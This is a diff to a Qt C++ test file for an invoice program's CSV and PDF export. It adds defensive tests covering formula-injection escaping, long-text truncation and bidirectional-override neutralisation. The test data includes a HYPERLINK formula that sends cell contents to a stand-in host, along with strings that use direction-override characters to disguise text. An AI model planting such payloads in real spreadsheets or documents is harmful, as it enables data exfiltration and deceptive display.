@@ -1,6 +1,7 @@
 // The invoice taken elsewhere: the CSV and the PDF of the demo company's invoice 1007 as the window
-// exports them, read back; delimited text's quoting; pages and their footers; a file that cannot be
-// written; no invoice to print; the print preview; the window's keys and the grids' menus.
+// exports them, read back; delimited text's quoting and formulas; pages and their footers; long texts
+// and direction controls in print; a file that cannot be written; no invoice to print; the print
+// preview; the window's keys and the grids' menus.
 
 #include "application.h"
 #include "dbedit.h"
@@ -253,6 +254,49 @@ private slots:
         QCOMPARE(readDelimited(csv, separator)[1], QStringList({"Cliente", field}));
     }
 
+    // A text a spreadsheet would run as a formula (a link carrying other cells' contents, a sum) goes
+    // out as text, behind an apostrophe and quoted as any field; numbers as the program shows them, in
+    // the region's form, stay numbers, and texts merely holding '=' or a date stay as they are.
+    void csvFormulas_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QChar>("separator");
+        QTest::addColumn<QString>("written");
+        const QString link = "=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver factura\")";
+        const QString linkWritten = "\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"Ver factura\"\")\"";
+        QTest::newRow("hyperlink, semicolons") << link << QChar(';') << linkWritten;
+        QTest::newRow("hyperlink, commas") << link << QChar(',') << linkWritten;
+        QTest::newRow("sum") << "=1+1" << QChar(';') << "'=1+1";
+        QTest::newRow("at") << "@SUM(A1:A9)" << QChar(';') << "'@SUM(A1:A9)";
+        QTest::newRow("plus") << "+1" << QChar(',') << "'+1";
+        QTest::newRow("minus, a formula of digits") << "-1+2" << QChar(',') << "'-1+2";
+        QTest::newRow("negative number") << "-4.50" << QChar(',') << "-4.50";
+        QTest::newRow("negative with groups") << "-1,234.50" << QChar(',') << "\"-1,234.50\"";
+        QTest::newRow("negative, decimal comma") << "-1.234,50" << QChar(';') << "-1.234,50";
+        QTest::newRow("negative, general form") << "-1.5E-20" << QChar(',') << "-1.5E-20";
+        QTest::newRow("dash") << "- guion" << QChar(';') << "'- guion";
+        QTest::newRow("dash alone") << "-" << QChar(';') << "'-";
+        QTest::newRow("tab") << "\t=1+1" << QChar(';') << "'\t=1+1";
+        QTest::newRow("carriage return") << "\r=1+1" << QChar(';') << "\"'\r=1+1\"";
+        QTest::newRow("empty") << "" << QChar(';') << "";
+        QTest::newRow("date") << "15/03/2026" << QChar(';') << "15/03/2026";
+        QTest::newRow("equals inside") << "Total = 5" << QChar(';') << "Total = 5";
+    }
+    void csvFormulas()
+    {
+        QFETCH(QString, field);
+        QFETCH(QChar, separator);
+        QFETCH(QString, written);
+        InvoiceDocument invoice;
+        invoice.title = "Factura 1";
+        invoice.header = {{"Cliente", field}};
+        invoice.tables = {{"Líneas", {"Descripción", "Importe"}, {false, true}, {360, 90}, {{field, "1"}}}};
+        const QString s(separator);
+        QCOMPARE(invoiceCsv(invoice, separator), "Factura 1\r\nCliente" + s + written +
+                                                     "\r\n\r\nLíneas\r\nDescripción" + s + "Importe\r\n" + written + s +
+                                                     "1\r\n");
+    }
+
     // The name the save dialog offers: the title as it stands where it can be a file's name, and
     // never a path into another folder.
     void suggestedName_data()
@@ -329,6 +373,50 @@ private slots:
         const QString all = pdfText(pdf);
         QVERIFY(all.contains("P0001") && all.contains("P0150"));
         QVERIFY(all.contains(QRegularExpression("Notas de crédito\\s+Sin registros\\.")));
+    }
+
+    // A text of a megabyte, in the header and in a line, prints cut after 4000 characters with "…":
+    // the PDF is made in a moment (it took 40 s) and holds the beginning of each text, not the rest.
+    void longTextsCut()
+    {
+        if (QStandardPaths::findExecutable("pdftotext").isEmpty())
+            QSKIP("no pdftotext (Debian's poppler-utils)");
+        // Words of eight characters: 500 of them make the 4000 kept.
+        auto words = [](char letter) {
+            QString text;
+            for (int i = 0; text.size() < (1 << 20); ++i)
+                text += QString("%1%2 ").arg(QChar(letter)).arg(i, 6, 10, QChar('0'));
+            return text;
+        };
+        InvoiceDocument invoice = longInvoice(1);
+        invoice.header << std::pair<QString, QString>{"Comentarios", words('c')};
+        invoice.tables[0].rows[0][1] = words('d');
+        const QString pdf = m_out->filePath("long.pdf");
+        saveInvoicePdf(invoice, pdf, QPageSize(QPageSize::A4));
+        const QString text = pdfText(pdf);
+        for (const char *kept : {"c000000", "c000499", "d000000", "d000499"})
+            QVERIFY2(text.contains(kept), kept);
+        for (const char *cut : {"c000500", "d000500"})
+            QVERIFY2(!text.contains(cut), cut);
+        QCOMPARE(text.count(QRegularExpression("[cd]000499\\s*…")), 2);
+    }
+
+    // Characters that would show a text in another order than stored print as U+FFFD, in the title,
+    // the header and the tables, whatever the document was built from.
+    void directionControlsPrintedVisibly()
+    {
+        if (QStandardPaths::findExecutable("pdftotext").isEmpty())
+            QSKIP("no pdftotext (Debian's poppler-utils)");
+        const QString stored = QString::fromUtf8("Beto \u202Eotla\u202C \u200F12\u200F-34");
+        InvoiceDocument invoice = longInvoice(1);
+        invoice.title = QString::fromUtf8("Factura 1\u202E007");
+        invoice.header[1].second = stored;
+        invoice.tables[0].rows[0][1] = stored;
+        const QString pdf = m_out->filePath("bidi.pdf");
+        saveInvoicePdf(invoice, pdf, QPageSize(QPageSize::A4));
+        const QString text = pdfText(pdf);
+        QVERIFY2(text.contains(QString::fromUtf8("Factura 1\uFFFD007")), qPrintable(text));
+        QCOMPARE(text.count(QString::fromUtf8("Beto \uFFFDotla\uFFFD \uFFFD12\uFFFD-34")), 2);
     }
 
     // A file that cannot be written: the error box names it in Spanish, and nothing is left behind.
